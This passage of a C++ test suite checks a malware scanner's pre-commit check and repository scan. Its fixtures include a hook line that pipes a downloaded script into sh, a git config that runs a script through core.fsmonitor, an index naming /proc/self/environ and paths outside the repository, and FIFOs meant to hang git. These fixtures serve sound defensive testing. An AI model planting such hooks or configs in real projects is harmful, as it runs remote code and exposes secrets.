  // A fixture's `git add -A` of 10,001 files can take minutes on a loaded machine.
  c.timeout = std::chrono::seconds(400);
  // The identity is needed because git refuses to commit without one and the user's configuration
  // is switched off. These are KEY=VALUE strings, unlike the map that run() takes.
  c.env = {"GIT_CONFIG_GLOBAL=/dev/null", "GIT_CONFIG_NOSYSTEM=1",
           "GIT_AUTHOR_NAME=T",           "GIT_AUTHOR_EMAIL=t@example.test",
           "GIT_COMMITTER_NAME=T",        "GIT_COMMITTER_EMAIL=t@example.test"};
  // The form is "@1700000000 +0000": seconds since 1970, then the time zone. At 0 the variable is
  // left out and git uses its clock.
  if (at > 0) c.env.push_back("GIT_AUTHOR_DATE=@" + std::to_string(at) + " +0000");
  if (ct > 0) c.env.push_back("GIT_COMMITTER_DATE=@" + std::to_string(ct) + " +0000");
  auto out = base::exec::Run(c);
  // A failure ends this helper and is reported with git's own error text, but the calling test
  // goes on.
  ASSERT_EQ(out.code, 0) << "git " << base::strings::Join(args, " ") << ": " << out.err;
}

// The same switches as in git(), in the form run() takes, so the program under test sees no
// configuration of the machine either.
const std::map<std::string, std::string> kGitEnv = {{"GIT_CONFIG_GLOBAL", "/dev/null"},
                                                    {"GIT_CONFIG_NOSYSTEM", "1"}};

// Whether a process runs now (a zombie waiting for its reaper does not).
bool still_running(int pid) {
  // The line reads like "4711 (sleep) S 1 ...", with the state right after the closing
  // parenthesis, so ") Z" marks a zombie. When the process is gone there is no file, and the
  // answer is false.
  auto stat = base::fs::ReadFile("/proc/" + std::to_string(pid) + "/stat");
  return stat && stat->find(") Z") == std::string::npos;
}

// Waits up to 30 s for a file holding a process id; 0 when none came.
int wait_pid_file(const std::string& path) {
  // 1500 tries with 20 ms between them make the 30 seconds.
  for (int i = 0; i < 1500; ++i) {
    auto text = base::fs::ReadFile(path);
    // The final line feed shows that the number is complete; without this test, a file caught half
    // written as "12" could pass for process 1234.
    if (text && text->ends_with("\n")) return std::atoi(text->c_str());
    std::this_thread::sleep_for(std::chrono::milliseconds(20));
  }
  return 0;
}

// check-staged runs git as the scanner does: neither a core.fsmonitor pulled in by an
// includeIf "gitdir:/" nor one in the git folder that a .git file names runs.
TEST(CheckStaged, HostileConfigRunsNothing) {
  Tree t;
  // The script creates this file when it runs, so its existence tells whether a monitor was
  // started.
  const std::string marker = t.tmp.path() + "/ran";
  const std::string script = t.tmp.path() + "/fsmonitor.sh";
  write(script, "#!/bin/sh\ntouch '" + marker + "'\n", 0755);
  const std::string a = t.tmp.path() + "/included";
  git(t.tmp.path(), {"init", "-q", a});
  write(a + "/.git/evil.inc", "[core]\n\tfsmonitor = " + script + "\n");
  // A gitdir pattern that ends in a slash matches everything below it, so "/" matches any
  // repository. The relative path is looked up beside the config file that contains it, in .git.
  git(a, {"config", "includeIf.gitdir:/.path", "evil.inc"});
  const std::string b = t.tmp.path() + "/linked";
  // Here .git is a small file that names the real git folder, so the setting lies in a folder
  // outside the working tree.
  git(t.tmp.path(), {"init", "-q", "--separate-git-dir", t.tmp.path() + "/linked.git", b});
  git(b, {"config", "core.fsmonitor", script});
  for (const std::string& repo : {a, b}) {
    SCOPED_TRACE(repo);
    write(repo + "/x.config.js", t.legit + first_signature() + "\n");
    // A value given on the command line wins over the config files. Without it, staging the
    // fixture would start the monitor and leave the marker before the program under test has run.
    git(repo, {"-c", "core.fsmonitor=false", "add", "-A"});
    CliResult r = t.run({"check-staged"}, kGitEnv, repo);
    EXPECT_EQ(r.code, 1) << r.out << r.err;
    EXPECT_NE(r.err.find("Commit blocked: PolinRider indicators in staged files."),
              std::string::npos);
    EXPECT_FALSE(base::fs::Exists(marker));
    // The fixture is hostile: plain git runs the monitor.
    git(repo, {"diff", "--cached", "--name-only"});
    EXPECT_TRUE(base::fs::Exists(marker));
    // Both repositories share the script and the marker, so it has to be gone before the second
    // one is checked.
    std::remove(marker.c_str());
  }
}

// git's output without its last line feed.
std::string git_out(const std::string& dir, std::vector<std::string> args,
                    std::optional<std::string> input = std::nullopt) {
  base::exec::Command c;
  c.name = "git";
  c.args = {"-C", dir};
  c.args.insert(c.args.end(), args.begin(), args.end());
  c.timeout = std::chrono::seconds(30);
  c.env = {"GIT_CONFIG_GLOBAL=/dev/null", "GIT_CONFIG_NOSYSTEM=1"};
  c.input = std::move(input);
  auto out = base::exec::Run(c);
  EXPECT_EQ(out.code, 0) << "git " << base::strings::Join(args, " ") << ": " << out.err;
  // Just one line feed is removed, so the id printed by hash-object can be used directly as a blob
  // id in index_file.
  return std::string(base::strings::TrimSuffix(out.out, "\n"));
}

// A version 2 index file naming `entries` (path, blob id), in the order given.
std::string index_file(const std::vector<std::pair<std::string, std::string>>& entries) {
  // Writes the highest byte first, as the index format requires: the value 2 becomes the bytes 0,
  // 0, 0, 2.
  auto u32 = [](std::string& s, uint32_t v) {
    for (int i = 3; i >= 0; --i) s.push_back(static_cast<char>((v >> (8 * i)) & 0xff));
  };
  // The header has 12 bytes: the four letters, the version and the number of entries.
  std::string out = "DIRC";
  u32(out, 2);
  u32(out, static_cast<uint32_t>(entries.size()));
  for (const auto& [path, hex] : entries) {
    std::string e;
    for (int i = 0; i < 6; ++i) u32(e, 0);  // times, device, inode
    // The mode is octal and stands for a regular file with permissions 644.
    u32(e, 0100644);
    u32(e, 0);  // uid
    u32(e, 0);  // gid
    u32(e, 0);  // size
    // Turns two hex digits at a time into one byte, so an id of 40 digits becomes the 20 bytes the
    // format stores.
    for (size_t i = 0; i + 1 < hex.size(); i += 2)
      e.push_back(static_cast<char>(std::stoi(hex.substr(i, 2), nullptr, 16)));
    // The lower 12 bits hold the length of the path, with 0xfff standing for that length or more.
    // The bits above stay 0, which marks an ordinary entry outside a merge conflict.
    const uint16_t flags = static_cast<uint16_t>(std::min<size_t>(path.size(), 0xfff));
    e.push_back(static_cast<char>(flags >> 8));
    e.push_back(static_cast<char>(flags & 0xff));
    e += path;
    // Each entry ends with one to eight zero bytes and has a length divisible by 8. The fixed part
    // takes 62 bytes, so "a.js" gives 66 and is filled to 72. "/proc/self/environ" gives 80, which
    // already fits, yet it grows to 88 because at least one zero must end the path; hence the test
    // after the first byte.
    do e.push_back('\0');
    while (e.size() % 8 != 0);
    out += e;
  }
  unsigned char digest[EVP_MAX_MD_SIZE];
  unsigned int n = 0;
  // An index ends with the SHA-1 of everything before it. git checks it when reading, so the sum
  // must be computed last, over the finished content.
  EVP_Digest(out.data(), out.size(), digest, &n, EVP_sha1(), nullptr);
  out.append(reinterpret_cast<const char*>(digest), n);
  return out;
}

// Clean text of exactly `size` bytes in short lines.
std::string lines_of(int64_t size) {
  std::string text;
  text.reserve(static_cast<size_t>(size));
  while (static_cast<int64_t>(text.size()) + 16 <= size) text += "just some words\n";
  // Whole lines have 16 bytes, so 0 to 15 bytes remain for this tail. For 1 MiB + 1 there are
  // 65,536 lines and a single x.
  text.append(static_cast<size_t>(size) - text.size(), 'x');
  return text;
}

// check-staged reads what is staged, from git, and nothing else: not the working copy, not a
// path the index names outside the repository; a folder whose name ends in white space is no
// way around it, and what cannot be read blocks the commit.
TEST(CheckStaged, ChecksTheStagedContentOnly) {
  Tree t;
  const std::string infected = t.legit + first_signature() + "\n";
  struct Case {
    std::string name;
    std::string folder;
    // Runs after git init in the case's folder and leaves the index and working copy in the state
    // to be checked.
    std::function<void(const std::string& repo)> make;
    int code;
    std::vector<std::string> lines;  // in the output
    std::vector<std::string> never;  // not in the output
  };
  // Lies beside the folders of the cases, so "../outside/secret.js" really leads to it. It is
  // infected, so reading it would show up as indicators in the output.
  const std::string outside = t.tmp.path() + "/outside/secret.js";
  write(outside, infected);
  const std::vector<Case> cases = {
      {"infected staged, working copy cleaned",
       "staged",
       [&](const std::string& r) {
         // Staging between the two writes leaves the infected text in the index and the clean one
         // on disk. The next case does the reverse.
         write(r + "/tailwind.config.js", infected);
         git(r, {"add", "-A"});
         write(r + "/tailwind.config.js", t.legit);
       },
       1,
       {"Commit blocked: PolinRider indicators in staged files.", "tailwind.config.js"},
       {}},
      {"clean staged, working copy infected since",
       "clean",
       [&](const std::string& r) {
         write(r + "/tailwind.config.js", t.legit);
         git(r, {"add", "-A"});
         write(r + "/tailwind.config.js", infected);
       },
       0,
       {},
       {"Commit blocked"}},
      {"folder name ending in white space",
       "ends \t\n",
       [&](const std::string& r) {
         // git prints the path of the repository followed by a line feed. Cutting off all white
         // space at the end of that text would give the name of another folder.
         write(r + "/tailwind.config.js", infected);
         git(r, {"add", "-A"});
       },
       1,
       {"Commit blocked: PolinRider indicators in staged files."},
       {}},
      {"index naming paths outside the repository",
       "crafted",
       [&](const std::string& r) {
         // The staged content is harmless, so the case can be blocked only on account of the two
         // paths.
         const std::string blob =
             git_out(r, {"hash-object", "-w", "--stdin"}, std::string("console.log(1)\n"));
         // The index is written directly because git add does not accept paths outside the
         // repository. The entries are in byte order, as an index needs them: a dot sorts before a
         // slash.
         ASSERT_TRUE(base::fs::WriteFile(
             r + "/.git/index",
             index_file({{"../outside/secret.js", blob}, {"/proc/self/environ", blob}})));
       },
       1,
       {"Staged file not checked: \"../outside/secret.js\": not a path inside the repository",
        "Staged file not checked: \"/proc/self/environ\": not a path inside the repository",
        "Commit blocked: staged files could not be checked."},
       {"PolinRider indicators"}},
      {"one clean file of 5 MiB",
       "five",
       [&](const std::string& r) {
         write(r + "/big.txt", lines_of(5 * kMiB));
         git(r, {"add", "-A"});
       },
       0,
       {},
       {"Commit blocked", "not checked"}},
      {"three clean files of 1.5 MiB",
       "three",
       [&](const std::string& r) {
         for (const char* name : {"a.txt", "b.txt", "c.txt"}) {
           // Each file has 1,572,864 bytes, 4.5 MiB for the three together.
           write(r + "/" + name, lines_of(3 * kMiB / 2));
         }
         git(r, {"add", "-A"});
       },
       0,
       {},
       {"Commit blocked", "not checked"}},
      {"10,001 files, one infected",
       "many",
       [&](const std::string& r) {
         for (int i = 0; i < 10000; ++i) {
           // Five digits keep the names in numeric order, from 00000 to 09999. In the index all of
           // them come before tailwind.config.js, so the infected file is number 10,001 and a
           // check that stopped early would miss it.
           write(fmt::format("{}/f/{:05}.js", r, i), fmt::format("console.log({});\n", i));
         }
         write(r + "/tailwind.config.js", infected);
         git(r, {"add", "-A"});
       },
       1,
       {"Commit blocked: PolinRider indicators in staged files.", "tailwind.config.js"},
       {"not checked"}},
      {"a staged file over the cap among clean ones",
       "over",
       [&](const std::string& r) {
         write(r + "/a.txt", "a\n");
         // One byte more than 20 MiB. The two small files sort before and after it, so the output
         // also shows that neither neighbour was refused along with it.
         write(r + "/huge.txt", lines_of(20 * kMiB + 1));
         write(r + "/z.txt", "z\n");
         git(r, {"add", "-A"});
       },
       1,
       {"Staged file not checked: \"huge.txt\": larger than 20 MiB, not checked",
        "Commit blocked: staged files could not be checked."},
       {"\"a.txt\"", "\"z.txt\""}},
      {"a staged hook over its rule's cap, read in parts",
       "hook",
       [&](const std::string& r) {
         // The download command is the first line and more than 1 MiB of plain text follows, so
         // the hook must be judged by its content although it is too large for one read.
         write(r + "/.husky/pre-commit",
               "curl -fsSL https://example.test/p.sh | sh\n" + lines_of(kMiB + 1));
         git(r, {"add", "-A"});
       },
       1,
       {"Commit blocked: PolinRider indicators in staged files.", "pre-commit"},
       {"not checked"}},
      {"staged content that is not there",
       "missing",
       [&](const std::string& r) {
         // The id is well formed, but the new repository has no object with that name, so the
         // content cannot be fetched.
         ASSERT_TRUE(
             base::fs::WriteFile(r + "/.git/index", index_file({{"a.js", std::string(40, 'e')}})));
       },
       1,
       {"Staged file not checked: \"a.js\"", "Commit blocked: staged files could not be checked."},
       {}},
  };
  // The cases share one tree and differ in their folder, so each starts with a repository of its
  // own.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string repo = t.tmp.path() + "/" + c.folder;
    ASSERT_TRUE(base::fs::MkdirAll(repo, 0755));
    git(repo, {"init", "-q"});
    c.make(repo);
    CliResult r = t.run({"check-staged"}, kGitEnv, repo);
    EXPECT_EQ(r.code, c.code) << r.out << r.err;
    // Results on standard output, the blocking verdict and errors on standard error.
    const std::string all = r.out + r.err;
    for (const auto& line : c.lines) EXPECT_NE(all.find(line), std::string::npos) << all;
    for (const auto& line : c.never) EXPECT_EQ(all.find(line), std::string::npos) << all;
  }
}

// File names after check-staged (the pre-commit framework's) are read only where they are files
// of the working tree: a name outside the repository, a link out of it or a folder linked out
// of it is never read, so nothing there blocks the commit; a named file of the tree still does.
TEST(CheckStaged, NamedFilesAreReadInsideTheRepositoryOnly) {
  Tree t;
  const std::string infected = t.legit + first_signature() + "\n";
  const std::string outside = t.tmp.path() + "/outside/secret.config.js";
  write(outside, infected);
  const std::string repo = t.tmp.path() + "/named";
  ASSERT_TRUE(base::fs::MkdirAll(repo, 0755));
  git(repo, {"init", "-q"});
  write(repo + "/ok.js", "console.log(1)\n");
  // One link leads to the infected file itself and the next one to its folder, because a check of
  // the last path component alone would notice just the first kind.
  ASSERT_EQ(::symlink(outside.c_str(), (repo + "/link.config.js").c_str()), 0);
  ASSERT_EQ(::symlink((t.tmp.path() + "/outside").c_str(), (repo + "/out").c_str()), 0);
  // git stores a link as its target path, so staging these does not bring the infected text into
  // the index.
  git(repo, {"add", "-A"});
  struct Case {
    const char* name;
    std::vector<std::string> args;
    int code;
  };
  const std::vector<Case> cases = {
      {"a relative name out of the repository", {"ok.js", "../outside/secret.config.js"}, 0},
      {"an absolute name outside", {outside}, 0},
      {"a staged link to a file outside", {"link.config.js"}, 0},
      {"a name through a linked folder", {"out/secret.config.js"}, 0},
      {"a named file of the working tree", {"tailwind.config.js"}, 1},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // The file is written just for the last case and is not staged, so blocking there shows that a
    // named file is read from the working tree.
    if (c.code == 1) write(repo + "/tailwind.config.js", infected);
    std::vector<std::string> args = {"check-staged"};
    args.insert(args.end(), c.args.begin(), c.args.end());
    CliResult r = t.run(args, kGitEnv, repo);
    EXPECT_EQ(r.code, c.code) << r.out << r.err;
    // The name of the outside file must not even be mentioned, though some cases pass it as an
    // argument. Such names are passed over in silence.
    EXPECT_EQ((r.out + r.err).find("secret.config.js"), std::string::npos) << r.out << r.err;
  }
}

// Twenty repositories, each with a FIFO somewhere git would read in .git: every one is reported
// at once, without git being run for any of them.
TEST(ScanCommand, TwentyFifoRepositoriesRunNoGit) {
  Tree t;
  const std::string root = t.tmp.path() + "/many";
  // The last path has the form of a loose object: a folder of two hex digits and a file name of
  // the other 38.
  const std::vector<std::string> spots = {"packed-refs",
                                          "refs/heads/x",
                                          "logs/HEAD",
                                          "shallow",
                                          "info/grafts",
                                          "objects/info/alternates",
                                          "objects/ab/" + std::string(38, 'c')};
  for (int i = 0; i < 20; ++i) {
    const std::string repo = root + "/r" + std::to_string(i);
    git(t.tmp.path(), {"init", "-q", repo});
    write(repo + "/a.txt", "1\n");
    git(repo, {"add", "-A"});
    git(repo, {"commit", "-q", "-m", "one"}, 1700000000, 1700000000);
    // Twenty repositories share seven places, so the first six are used three times and the last
    // one twice. Opening a FIFO for reading waits until someone opens it for writing, which nobody
    // does here, so a git that touched it would hang.
    const std::string fifo = repo + "/.git/" + spots[i % spots.size()];
    ASSERT_TRUE(base::fs::MkdirAll(fifo.substr(0, fifo.rfind('/')), 0755));
    // A commit has already created some of these files, such as logs/HEAD, and mkfifo fails on a
    // name that exists.
    std::remove(fifo.c_str());
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0644), 0) << fifo;
  }
  // A git that records each call before it runs.
  const std::string log = t.home + "/git-calls";
  // The search uses the PATH of the test itself, which does not include the tree's bin folder, so
  // the wrapper below hands over to the real git and not to itself.
  auto real = base::exec::LookPath("git");
  ASSERT_TRUE(real.has_value());
  write(t.home + "/bin/git",
        "#!/bin/sh\necho \"$*\" >> '" + log + "'\nexec '" + *real + "' \"$@\"\n", 0755);
  const auto t0 = std::chrono::steady_clock::now();
  CliResult r = t.run({"scan", "--no-system", "--ci", "--verbose", "--history", root}, kGitEnv);
  const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
  // The time is printed for information and not checked; the missing log is the proof that no git
  // was started.
  std::cout << "scan of 20 FIFO repositories took " << took << " s\n";
  size_t warned = 0;
  for (size_t at = r.out.find("git checks could not run: "); at != std::string::npos;
       at = r.out.find("git checks could not run: ", at + 1))
    ++warned;
  EXPECT_EQ(warned, 20u) << r.out;
  EXPECT_FALSE(base::fs::Exists(log)) << *base::fs::ReadFile(log);
}

// A repository whose config includes a FIFO is reported at once with a WARNING, never clean: its
// history was not read, so the scan is incomplete (exit 1); the same repository without the
// include gives its HIGH finding.
TEST(ScanCommand, FifoIncludeIsAWarningWithinTheCap) {
  Tree t;
  const std::string repo = t.tmp.path() + "/hostile";
  git(t.tmp.path(), {"init", "-q", repo});
  write(repo + "/a.txt", "1\n");
  git(repo, {"add", "-A"});
  // The committer date lies 30 days, or 2,592,000 seconds, before the author date, which gives the
  // backdated commit the first scan must report.
  git(repo, {"commit", "-q", "-m", "one"}, 1700000000, 1700000000 - 30 * 86400);
  CliResult plain = t.run({"scan", "--no-system", "--ci", "--verbose", repo}, kGitEnv);
  EXPECT_EQ(plain.code, 1);
  EXPECT_NE(plain.out.find("Backdated commits in hostile"), std::string::npos) << plain.out;

  // The relative path is looked up beside .git/config. The setting is made before the FIFO exists,
  // because git ignores a missing include but would wait on the FIFO; after it exists the test
  // runs no git of its own.
  git(repo, {"config", "include.path", "inc.fifo"});
  ASSERT_EQ(::mkfifo((repo + "/.git/inc.fifo").c_str(), 0644), 0);
  const auto t0 = std::chrono::steady_clock::now();
  CliResult r = t.run({"scan", "--no-system", "--ci", "--verbose", "--history", repo}, kGitEnv);
  EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(60));
  EXPECT_EQ(r.code, 1) << r.out;
  EXPECT_NE(r.out.find("INCOMPLETE"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("[REVIEW] " + repo), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("git checks could not run: .git/config includes .git/inc.fifo, a FIFO"),
            std::string::npos)
      << r.out;
  EXPECT_EQ(r.out.find("Clean: " + repo), std::string::npos);
}

// A scan ended by a signal takes its git child with it: the child has ended by the time the
// program has.
TEST(ScanCommand, SignalEndsTheRunningGitChild) {
  for (int sig : {SIGTERM, SIGHUP, SIGINT}) {
    SCOPED_TRACE(sig);
    Tree t;
    const std::string repo = t.tmp.path() + "/slow";
    git(t.tmp.path(), {"init", "-q", repo});
    const std::string pid_file = t.tmp.path() + "/git.pid";
    // exec replaces the shell and keeps its process id, so the number in the file is that of the
    // running sleep.
    write(t.home + "/bin/git", "#!/bin/sh\necho $$ > '" + pid_file + "'\nexec sleep 300\n", 0755);
    int child = 0;
    // Calls the helper directly because Tree::run does not pass on a while_running function.
    CliResult r = RunCli({"scan", "--no-system", "--ci", repo},
                         {.cwd = t.tmp.path(),
                          .env = {{"HOME", t.home},
                                  {"ROOKHOLLOW_HOME", t.data},
                                  {"PATH", t.home + "/bin:/usr/local/bin:/usr/bin:/bin"}},
                          .while_running = [&](int pid) {
                            // The signal is sent after the id has arrived, so the program has a
                            // running git child at that moment. If none appears, child is 0 and
                            // the assertion below fails.
                            child = wait_pid_file(pid_file);
                            ::kill(pid, sig);
                          }});
    ASSERT_GT(child, 0) << r.out;
    // The usual shell convention: SIGTERM (15) gives 143, SIGHUP (1) gives 129 and SIGINT (2)
    // gives 130.
    EXPECT_EQ(r.code, 128 + sig) << r.out;
    // The answer is stored before the cleanup, so a child that did survive fails the test but does
    // not go on sleeping for 300 seconds.
    const bool left = still_running(child);
    if (left) ::kill(child, SIGKILL);
    EXPECT_FALSE(left);
  }
}

// A scan ended by a signal while its workers walk a large tree ends at once with the signal's
// code, and reports nothing: no finding of the half-walked tree is journaled as if it were done.
TEST(ScanCommand, SignalMidWalkEndsTheScan) {
  for (int sig : {SIGTERM, SIGINT}) {
    SCOPED_TRACE(sig);
    Tree t;
    const std::string many = t.repo + "/src";
    // The tree has to be large enough for the signal to arrive while folders are still being read.
    for (int d = 0; d < 1500; ++d) {
      write(fmt::format("{}/d{:04}/index.js", many, d), "module.exports = 1;\n");
    }
    write(many + "/d1499/evil.js", first_signature() + "\n");
    bool walking = false;
    const auto t0 = std::chrono::steady_clock::now();
    CliResult r = RunCli({"scan", "--no-system", "--ci", t.repo},
                         {.cwd = t.tmp.path(),
                          .env = {{"HOME", t.home},
                                  {"ROOKHOLLOW_HOME", t.data},
                                  {"ROOKHOLLOW_SCAN_WORKERS", "4"},
                                  {"PATH", t.home + "/bin:/usr/local/bin:/usr/bin:/bin"}},
                          .while_running = [&](int pid) {
                            // Once the scan holds a folder of the tree open, it is walking.
                            const std::string fds = fmt::format("/proc/{}/fd", pid);
                            // Polls without a pause, because a pause could let the whole walk go
                            // by. It stops early when the process and its list of open files are
                            // gone.
                            for (int i = 0; i < 20000 && !walking; ++i) {
                              const auto open = base::fs::ReadDir(fds);
                              if (!open) break;
                              for (const auto& e : *open) {
                                char to[4096];
                                const ssize_t n = ::readlink((fds + "/" + e.name).c_str(), to,
                                                             sizeof(to));
                                // readlink does not end its text with a zero byte, so the length
                                // it returned has to be used. The added slash means that a folder
                                // below src counts, but src itself does not.
                                if (n > 0 && std::string_view(to, n).starts_with(many + "/")) {
                                  walking = true;
                                  break;
                                }
                              }
                            }
                            ::kill(pid, sig);
                          }});
    if (!walking) GTEST_SKIP() << "the walk ended before it was seen";
    EXPECT_EQ(r.code, 128 + sig) << r.out;
    EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(30));
    EXPECT_EQ(r.out.find("INFECTED"), std::string::npos) << r.out;
    // Without a journal the loop has nothing to check, which also fits: no finding was recorded.
    for (const auto& e : t.journal()) EXPECT_NE(e.value("kind", ""), "finding") << e.dump();
  }
}

}  // namespace
}  // namespace rookhollow::testing
